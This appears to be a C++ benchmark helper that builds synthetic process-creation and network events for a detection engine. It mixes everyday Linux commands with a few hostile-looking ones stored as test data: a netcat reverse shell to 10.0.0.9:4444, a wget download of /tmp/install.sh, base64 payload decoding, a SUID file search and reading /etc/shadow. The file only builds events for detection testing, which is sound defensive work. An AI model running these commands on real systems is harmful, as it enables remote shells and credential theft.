/*
 * Builds the synthetic events the benchmarks feed to process(). Every event starts from one shared
 * header with fixed host fields, so events differ only in their payload. Process creations come
 * from a single builder, used for a fixed grep command, for one with many generated arguments, and
 * for each row of a table of everyday and suspicious commands. Network connections take their
 * ports and destination from a flow number, so callers can cycle through a bounded set of flows.
 */
#include "bench/BenchEvents.h"

#include <utility>

namespace qnova_bench {

namespace {

// Only the message label changes between events, so no two events differ in timestamp, host or
// address, and any difference between keys comes from the payload.
dto::EventDto header(const std::string& message) {
    dto::EventDto event;
    event.timestamp = "2024-06-11T10:00:00Z";
    event.message = message;
    event.tag = "0.0.0";
    event.hostname = "bench-host";
    event.osType = "Linux";
    event.osVersion = "6.1.0-21-amd64";
    event.ip = "10.0.0.7";
    return event;
}

// `user` defaults to "root". argsCount is read from `args` before `args` is moved into the
// payload: after the move the local vector no longer reliably holds the list.
dto::EventDto processEvent(std::uint32_t pid, std::uint32_t parentPid, std::string executable,
                           std::string parentExecutable, std::vector<std::string> args,
                           std::string user = "root") {
    dto::EventDto event = header(dto::PROCESSCREATIONLABEL);
    ProcessCreationDto::ProcessCreation process;
    process.pid = pid;
    process.parentPid = parentPid;
    process.executable = std::move(executable);
    process.parentExecutable = std::move(parentExecutable);
    process.argsCount = static_cast<std::int32_t>(args.size());
    process.args = std::move(args);
    process.userName = std::move(user);
    event.payload = std::move(process);
    return event;
}

// The field order (executable, parent, args, user) is the order the table's braced rows fill.
struct Command {
    const char* executable;
    const char* parent;  // the probe reports the parent's file name only
    std::vector<std::string> args;
    const char* user;
};

// Roughly one suspicious command in ten; the rest is what shells, cron,
// package managers, builds and services start all day.
const std::vector<Command>& commands() {
    // A function-local static, built once on the first call and kept for the program's life;
    // processMix copies each row's arguments out of it, so the table itself is never changed.
    static const std::vector<Command> table = {
        {"/usr/bin/bash", "sshd", {"-bash"}, "deploy"},
        {"/usr/bin/ls", "bash", {"ls", "-la", "/var/log"}, "deploy"},
        {"/usr/bin/grep", "bash", {"grep", "-r", "error", "/var/log/syslog"}, "deploy"},
        {"/usr/bin/cat", "bash", {"cat", "/etc/os-release"}, "deploy"},
        {"/usr/bin/ps", "bash", {"ps", "aux"}, "deploy"},
        {"/usr/bin/systemctl", "bash", {"systemctl", "status", "nginx"}, "deploy"},
        {"/usr/bin/sudo", "bash", {"sudo", "apt-get", "update"}, "deploy"},
        {"/usr/bin/apt-get", "sudo", {"apt-get", "update"}, "root"},
        {"/usr/lib/apt/methods/http", "apt-get", {"/usr/lib/apt/methods/http"}, "_apt"},
        {"/usr/bin/dpkg", "apt-get", {"dpkg", "--print-foreign-architectures"}, "root"},
        {"/usr/bin/python3", "systemd", {"python3", "/opt/app/worker.py", "--queue", "default"}, "app"},
        {"/usr/bin/git", "bash", {"git", "status", "--short"}, "deploy"},
        {"/usr/bin/make", "bash", {"make", "-j8", "all"}, "deploy"},
        {"/usr/bin/c++", "make", {"c++", "-O2", "-c", "src/main.cpp", "-o", "build/main.o"}, "deploy"},
        {"/usr/lib/gcc/x86_64-linux-gnu/12/cc1plus", "c++", {"cc1plus", "-quiet", "src/main.cpp"}, "deploy"},
        {"/usr/bin/ld", "collect2", {"ld", "-o", "build/app", "build/main.o"}, "deploy"},
        {"/usr/bin/curl", "bash", {"curl", "-s", "https://example.org/health"}, "deploy"},
        {"/usr/bin/sh", "cron", {"/bin/sh", "-c", "run-parts --report /etc/cron.hourly"}, "root"},
        {"/usr/bin/run-parts", "sh", {"run-parts", "--report", "/etc/cron.hourly"}, "root"},
        {"/usr/sbin/logrotate", "sh", {"/usr/sbin/logrotate", "/etc/logrotate.conf"}, "root"},
        {"/usr/bin/id", "bash", {"id"}, "deploy"},
        {"/usr/bin/whoami", "bash", {"whoami"}, "deploy"},
        {"/usr/bin/uname", "bash", {"uname", "-a"}, "deploy"},
        {"/usr/sbin/ip", "bash", {"ip", "addr", "show"}, "deploy"},
        {"/usr/bin/date", "bash", {"date", "+%s"}, "deploy"},
        {"/usr/bin/sleep", "bash", {"sleep", "5"}, "deploy"},
        {"/usr/bin/awk", "bash", {"awk", "{print $1}", "/var/log/nginx/access.log"}, "deploy"},
        {"/usr/bin/sed", "bash", {"sed", "-n", "1,20p", "/etc/nginx/nginx.conf"}, "deploy"},
        {"/usr/bin/sort", "bash", {"sort", "-u"}, "deploy"},
        {"/usr/bin/tail", "bash", {"tail", "-f", "/var/log/syslog"}, "deploy"},
        {"/usr/bin/ssh", "bash", {"ssh", "deploy@10.0.0.8", "uptime"}, "deploy"},
        {"/usr/bin/docker", "bash", {"docker", "ps", "--format", "{{.Names}}"}, "deploy"},
        {"/usr/bin/java", "systemd", {"java", "-Xmx2g", "-jar", "/opt/app/service.jar"}, "app"},
        {"/usr/bin/tar", "bash", {"tar", "-czf", "/var/backups/etc.tgz", "/etc"}, "root"},
        {"/usr/bin/rm", "bash", {"rm", "-f", "/tmp/build.lock"}, "deploy"},
        {"/usr/bin/mkdir", "bash", {"mkdir", "-p", "/srv/www/releases/42"}, "deploy"},
        {"/usr/bin/cp", "bash", {"cp", "-a", "dist/.", "/srv/www/releases/42"}, "deploy"},
        {"/usr/bin/env", "bash", {"env"}, "deploy"},
        {"/usr/bin/find", "bash", {"find", "/var/log", "-name", "*.gz", "-mtime", "+30"}, "root"},
        {"/usr/bin/journalctl", "bash", {"journalctl", "-u", "nginx", "--since", "today"}, "deploy"},
        // What the rules are for.
        {"/usr/bin/base64", "bash", {"base64", "-d", "/tmp/payload.b64"}, "www-data"},
        {"/usr/bin/nc", "sh", {"nc", "-e", "/bin/sh", "10.0.0.9", "4444"}, "www-data"},
        {"/usr/bin/crontab", "bash", {"crontab", "-l"}, "www-data"},
        {"/usr/bin/chmod", "bash", {"chmod", "+x", "/tmp/install.sh"}, "www-data"},
        {"/usr/bin/wget", "sh", {"wget", "-q", "http://10.0.0.9/install.sh", "-O", "/tmp/install.sh"}, "www-data"},
        {"/usr/bin/find", "bash", {"find", "/", "-perm", "-4000", "-type", "f"}, "www-data"},
        {"/usr/bin/cat", "bash", {"cat", "/etc/shadow"}, "root"},
    };
    return table;
}

}  // namespace

// The same executable and arguments on every call, so only pid and parentPid set two events apart;
// callers that need distinct aggregation keys add arguments of their own.
dto::EventDto typicalProcessEvent(std::uint32_t pid, std::uint32_t parentPid) {
    return processEvent(pid, parentPid, "/usr/bin/grep", "bash", {"grep", "-r", "--color=auto", "error", "/var/log"});
}

// Each argument is argBytes copies of one letter, cycling through a to z. For example, args 3 and
// argBytes 2 give "aa", "bb", "cc", and the 27th argument starts again at 'a'. The pid and parent
// pid are always 4242 and 4000.
dto::EventDto largeProcessEvent(std::size_t args, std::size_t argBytes) {
    std::vector<std::string> list;
    list.reserve(args);
    for (std::size_t i = 0; i < args; ++i) {
        list.emplace_back(argBytes, static_cast<char>('a' + i % 26));
    }
    return processEvent(4242, 4000, "/usr/bin/python3", "bash", std::move(list));
}

// The flow number fixes both ends. For example, flow 300 gives source port 40300, and a
// destination whose last two parts are 1 (300 / 256) and 44 (300 % 256). Source ports repeat every
// 20000 flows and destinations every 65536. The pid is signed here, unlike in process events.
dto::EventDto networkEvent(std::int32_t pid, std::uint32_t flow) {
    dto::EventDto event = header(dto::NETWORKCONNECTIONLABEL);
    NetworkConnectionDto::NetworkConnection network;
    network.sourceIp = "10.0.0.7";
    network.sourcePort = 40000 + static_cast<std::int32_t>(flow % 20000);
    network.destinationIp = "93.184." + std::to_string(flow / 256 % 256) + "." + std::to_string(flow % 256);
    network.destinationPort = 443;
    network.transport = "tcp";
    network.communityId = "1:LQU9qZlK+B5F3KDmev6m5PMibrg=";
    network.altCommunityId = "1:z7kC0nB2GzBlAlJkNnPCvlLR5kc=";
    network.pid = pid;
    network.application = "curl";
    network.direction = "outbound";
    event.payload = std::move(network);
    return event;
}

// One event per table row, in table order, with pids counting up from 20000. Each parent pid is
// one lower, so every row's parent is the row before it, and the first row's parent is 19999.
// replayBatches overwrites both values in its copies.
std::vector<dto::EventDto> processMix() {
    std::vector<dto::EventDto> mix;
    std::uint32_t pid = 20000;
    for (const Command& command : commands()) {
        mix.push_back(processEvent(pid, pid - 1, command.executable, command.parent, command.args, command.user));
        ++pid;
    }
    return mix;
}

}  // namespace qnova_bench
